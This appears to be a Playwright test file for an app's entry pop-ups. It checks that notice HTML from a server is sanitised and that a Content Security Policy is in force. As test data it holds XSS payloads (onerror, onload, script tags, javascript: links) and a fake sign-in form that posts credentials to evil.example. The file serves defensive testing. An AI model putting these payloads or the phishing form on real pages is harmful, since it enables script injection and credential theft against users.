/**
 * The entry pop-ups of the main tab page: a forced update, a notice that opens an app page, and
 * the rating request's "next time". The cloud's HTML arrives sanitised: it can show text, never
 * take over the app (a hostile notice leaves the app's look, its tab bar and the notice's own
 * buttons, and puts no field on screen), and neither the app nor the cloud's text breaches the
 * page's content policy.
 */
import { test, expect, requests, type OpenOptions, type Page } from './fixtures'

const MAIN_TABS = '.kit-page[data-route="pages/tabbar/index"]'

const signedIn: OpenOptions = {
  path: 'pages/tabbar/index',
  secure: { token: 'standin-token-demo' },
  storage: {
    user: {
      userInfo: { userId: 101, nickName: 'Demo', phone: '15123456789', countryCode: 2 },
      differentiatedUser: 'sys_terminal',
      loginMode: 'email',
      homeorabroad: 1,
    },
  },
}

test.describe('entry pop-ups', () => {
  test('a forced update shows its pop-up without a close mark, with the cloud HTML sanitised', async ({
    page,
    cloud,
    openApp,
  }) => {
    await cloud.fixture('version', {
      updateType: 1,
      updateDesc:
        '<b>Faster charts</b><img src="x" onerror="window.__xss = 1"><script>window.__xss = 2</script>',
    })
    await openApp(signedIn)
    const popup = page.locator('[data-test="update-popup"]')
    await expect(popup).toBeVisible()
    await expect(popup.locator('b')).toHaveText('Faster charts')
    await expect(popup.locator('[data-test="update-close"]')).toHaveCount(0)
    expect(await page.evaluate(() => window.__xss)).toBeUndefined()
    expect(await popup.innerHTML()).not.toMatch(/onerror|<script/)
    const version = await requests(cloud, '/common/versionUpdate')
    expect(version).toHaveLength(1)
    expect(version[0].query.versionNo).toBeTruthy()
    // a chain that went on would have asked for the notice in the task that showed the update
    expect(await requests(cloud, '/common/popups')).toHaveLength(0)
    await expect(page.locator('[data-test="notice-popup"]')).toBeHidden()
  })

  test('a notice with a route button tells the cloud it is done and opens the route', async ({
    page,
    cloud,
    openApp,
  }) => {
    await cloud.fixture('version', { updateType: -1, updateDesc: '' })
    await cloud.fixture('popup', {
      noticeId: 42,
      noticeTitle: 'New settings page',
      noticeContent: '<p>Have a look at the <em>settings</em>.</p>',
      button: 3,
      buttonUrl: '/pages/my/setUp/setUp',
    })
    await openApp(signedIn)
    const notice = page.locator('[data-test="notice-popup"]')
    await expect(notice).toContainText('New settings page')
    await notice.locator('[data-test="notice-main"]').click()
    await expect(page.locator('.kit-page[data-route="pages/my/setUp/setUp"]')).toBeVisible()
    await expect(notice).toBeHidden()
    await expect
      .poll(async () => (await requests(cloud, '/common/popupsCompleted')).map((e) => e.body))
      .toEqual([expect.objectContaining({ noticeId: 42 })])
    expect(await requests(cloud, '/common/evaluationPop')).toHaveLength(0)
  })

  test('"next time" on the rating pop-up sends its call and closes it', async ({ page, cloud, openApp }) => {
    await cloud.fixture('version', { updateType: -1, updateDesc: '' })
    await cloud.fixture('evaluationDue', true)
    await cloud.fixture('judgeCountry', 1)
    await openApp({ ...signedIn, standin: { os: 'android' } })
    await expect(page.locator(MAIN_TABS)).toBeVisible()
    const score = page.locator('[data-test="score-popup"]')
    await expect(score).toBeVisible()
    await score.locator('[data-test="score-later"]').click()
    await expect(score).toBeHidden()
    const calls = await requests(cloud, '/common/evaluation')
    expect(calls).toHaveLength(1)
    expect(calls[0].query.type).toBe('1')
  })
})

const HOSTILE = [
  '<p>Maintenance tonight.<style>[class*=tabbar]{display:none!important} body{filter:grayscale(1)} .vo-notice__buttons{display:none}</style></p>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-popup">',
  '<form action="https://evil.example/steal" method="get">Session expired, please sign in again',
  '<input name="email" placeholder="E-mail"><input type="password" name="password"><textarea></textarea>',
  '<button type="submit">Sign in</button></form></div>',
  '<iframe src="https://evil.example/"></iframe>',
  '<svg onload="window.__xss=1"><script>window.__xss=2</script></svg>',
  '<a href="javascript:window.__xss=3">details</a> <a href="data:text/html,<b>x</b>">more</a>',
  '<img src="x" onerror="window.__xss=4"><b onclick="window.__xss=5">Thanks</b>',
].join('')

/** Records every policy violation of the page from its first script on. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = []
    window.__violations = seen
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sample}`),
    )
  })
  return () => page.evaluate(() => window.__violations ?? [])
}

test('a notice carrying style sheets, a form and scripts leaves the app as it was and asks for nothing', async ({
  page,
  cloud,
  openApp,
}) => {
  const violations = await watchPolicy(page)
  await cloud.fixture('version', { updateType: -1, updateDesc: '' })
  await cloud.fixture('popup', { noticeId: 7, noticeTitle: 'Notice', noticeContent: HOSTILE, button: 1 })
  await openApp(signedIn)
  const notice = page.locator('[data-test="notice-popup"]')
  await expect(notice).toContainText('Maintenance tonight.')
  await expect(notice).toContainText('Session expired, please sign in again')

  // the tab bar, the app's colours and the notice's own buttons stay
  await expect(page.locator('.van-tabbar')).toBeVisible()
  await expect(notice.locator('[data-test="notice-main"]')).toBeVisible()
  await expect(notice.locator('[data-test="notice-cancel"]')).toBeVisible()
  expect(await page.evaluate(() => getComputedStyle(document.body).filter)).toBe('none')

  // no field, form, button, frame or style of the cloud's; nothing of it ran
  const content = notice.locator('.vo-notice__content')
  await expect(
    content.locator('input, textarea, select, button, form, iframe, svg, style, [style], [class]'),
  ).toHaveCount(0)
  await expect(page.locator('form')).toHaveCount(0)
  expect(await page.locator('input:visible, textarea:visible').count()).toBe(0)
  await content.getByText('details').click()
  await content.getByText('Thanks').click()
  expect(await page.evaluate(() => window.__xss)).toBeUndefined()

  // the notice closes as always and the cloud hears of it
  await notice.locator('[data-test="notice-cancel"]').click()
  await expect(notice).toBeHidden()
  await expect.poll(async () => (await requests(cloud, '/common/popupsCompleted')).length).toBe(1)
  // the sanitiser's inert copy of the text held nothing the policy would have to refuse
  expect(await violations()).toEqual([])
})

test('the page carries its policy: own scripts and styles only, no forms, objects or base address', async ({
  page,
  openApp,
}) => {
  const violations = await watchPolicy(page)
  await openApp(signedIn)
  await expect(page.locator('.van-tabbar')).toBeVisible()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  const directives = new Map(
    (policy ?? '').split(';').map((d) => {
      const [name, ...sources] = d.trim().split(/\s+/)
      return [name, sources] as const
    }),
  )
  expect(directives.get('script-src')).toEqual(["'self'"])
  expect(directives.get('style-src')).toEqual(["'self'"])
  expect(directives.get('object-src')).toEqual(["'none'"])
  expect(directives.get('base-uri')).toEqual(["'none'"])
  expect(directives.get('form-action')).toEqual(["'none'"])
  expect(directives.get('connect-src')).toEqual(
    expect.arrayContaining(['http://192.168.4.1:8888', 'http://10.10.100.1:8888']),
  )
  // an inline script a text could smuggle in does not run
  const ran = await page.evaluate(() => {
    const s = document.createElement('script')
    s.textContent = 'window.__inline = 1'
    document.body.append(s)
    return window.__inline
  })
  expect(ran).toBeUndefined()
  expect((await violations()).map((v) => v.split(' ')[0])).toEqual(['script-src-elem'])
})
